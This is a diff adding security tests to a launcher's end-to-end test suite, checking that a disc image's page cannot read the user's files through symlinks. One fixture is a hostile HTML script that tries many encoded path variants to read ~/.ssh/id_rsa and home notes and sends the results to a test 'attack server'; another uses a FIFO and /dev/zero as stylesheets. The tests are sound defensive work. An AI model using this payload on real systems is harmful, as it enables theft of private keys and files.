@@ -11,6 +11,7 @@ there is to reach the launcher; nothing may start, and the disc's own links work
     trust_e2e.py --list
 """
 
+import os
 import struct
 import subprocess
 import sys
@@ -769,6 +770,80 @@ def a_disc_page_reads_only_the_disc(launcher):
             check("own=disc data" in report, f"the disc page could not read its own file: {report}")
             check(report.endswith("got=|||||||"), f"the disc page read the user's files: {report[:300]}")
             stays_running(process, 0.2)
+
+
+# A disc page that reads, by the disc's own links and by every way of writing their addresses, the
+# user's key and home folder, reads its own file, font and sound, and sends all of it to the web site.
+LINK_READING_PAGE = """<!DOCTYPE html><html><body style='margin:0'><script>
+const read = (url) => {{ try {{ const r = new XMLHttpRequest(); r.open('GET', url, false); r.send();
+                             return r.responseText; }} catch (e) {{ return ''; }} }};
+const got = [read('k'), read('%6B'), read('K'), read('./k'), read('{disc}Help/Welcome//k'), read('k?x'),
+             read('h/.ssh/id_rsa'), read('h/notes.txt'), read('%68/notes.txt'), read('h%2fnotes.txt'),
+             read('H/notes.txt'), read('a%20b/notes.txt'), read('a b/notes.txt'), read('deep/up/k'),
+             read('loop/data.txt'), read('\\u00e9/notes.txt'), read('%c3%a9/notes.txt')];
+const own = [read('data.txt'), read('inside'), read('here/data.txt')];
+const sound = new Promise((done) => {{ const a = document.createElement('audio'); a.preload = 'auto';
+  a.oncanplay = () => done('playable'); a.onerror = () => done('error'); a.src = 'tone.wav'; }});
+const font = new FontFace('disc', 'url(font.ttf)').load().then(() => 'loaded', () => 'failed');
+Promise.all([sound, font]).then(([played, loaded]) =>
+  fetch('{web}/report?own=' + encodeURIComponent(own.join('|')) + '&media=' + played + '&font=' + loaded +
+        '&got=' + encodeURIComponent(got.join('|')), {{mode: 'no-cors'}}))
+  .finally(() => {{ document.body.style.background = 'rgb{ready}'; }});
+</script><iframe src='k'></iframe><img src='h/notes.txt'></body></html>"""
+
+
+@scenario
+def links_below_the_disc_lead_nowhere_outside_it(launcher):
+    """A disc image may hold links: to the user's key, to the home folder, to a folder that leads
+    back up; none is read, however the page writes the address, and nothing of them reaches the web.
+    The disc's own files, its links that stay inside it, its font and its sound load."""
+    loopback_up()
+    font = Path("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf").read_bytes()
+    with AttackServer() as web:
+        with Session(launcher, {"Help/Welcome/data.txt": "disc data", "Help/Welcome/tone.wav": tone_wav(),
+                                "Help/Welcome/font.ttf": font, "Help/Welcome/stuff/data.txt": "disc data"}) as session:
+            secret = session.home / ".ssh" / "id_rsa"
+            secret.parent.mkdir()
+            secret.write_text("SECRET-KEY-TEXT\n")
+            (session.home / "notes.txt").write_text("HOME-NOTES\n")
+            own = session.disc / "Help" / "Welcome"
+            (own / "k").symlink_to(secret)
+            (own / "h").symlink_to(session.home)
+            (own / "a b").symlink_to(session.home)
+            (own / "\u00e9").symlink_to(session.home)
+            (own / "inside").symlink_to("data.txt")
+            (own / "here").symlink_to("stuff")
+            (own / "loop").symlink_to(".")
+            (own / "deep").mkdir()
+            (own / "deep" / "up").symlink_to("..")
+            (session.disc / INDEX).write_text(LINK_READING_PAGE.format(
+                disc=session.disc.as_uri() + "/", web=web.url, ready=READY))
+            process = session.start()
+            wait_ready(session)
+            report = next(path for path in web.requests if path.startswith("/report"))
+            check("own=disc data|disc data|disc data&" in report,
+                  f"the disc page could not read its own files: {report}")
+            check("media=playable" in report and "font=loaded" in report, f"the disc's sound or font failed: {report}")
+            check(report.endswith("got=" + "|" * 16), f"the disc page read the user's files: {report[:400]}")
+            sent = [path for path in web.requests if "SECRET" in path or "HOME-NOTES" in path]
+            check(not sent, f"the user's files reached the web: {sent}")
+            stays_running(process, 0.2)
+
+
+@scenario
+def style_sheets_that_are_no_regular_file_let_the_page_paint(launcher):
+    """A pipe and a link to an endless device as the page's style sheets: the engine would wait on the
+    one and read the other without end; neither is served, and the page paints."""
+    sheets = "".join(f"<link rel=stylesheet href='{name}'>" for name in ("pipe.css", "zero.css", "linked-pipe.css"))
+    with Session(launcher, {INDEX: page(sheets)}) as session:
+        own = session.disc / "Help" / "Welcome"
+        os.mkfifo(own / "pipe.css")
+        (own / "zero.css").symlink_to("/dev/zero")
+        (own / "pipe-link").symlink_to("pipe.css")
+        (own / "linked-pipe.css").symlink_to("pipe-link")
+        process = session.start()
+        wait_ready(session)
+        stays_running(process, 0.2)
 
 
 # Paints whether the page-command bridge came into it: its functions exist in the page's window.
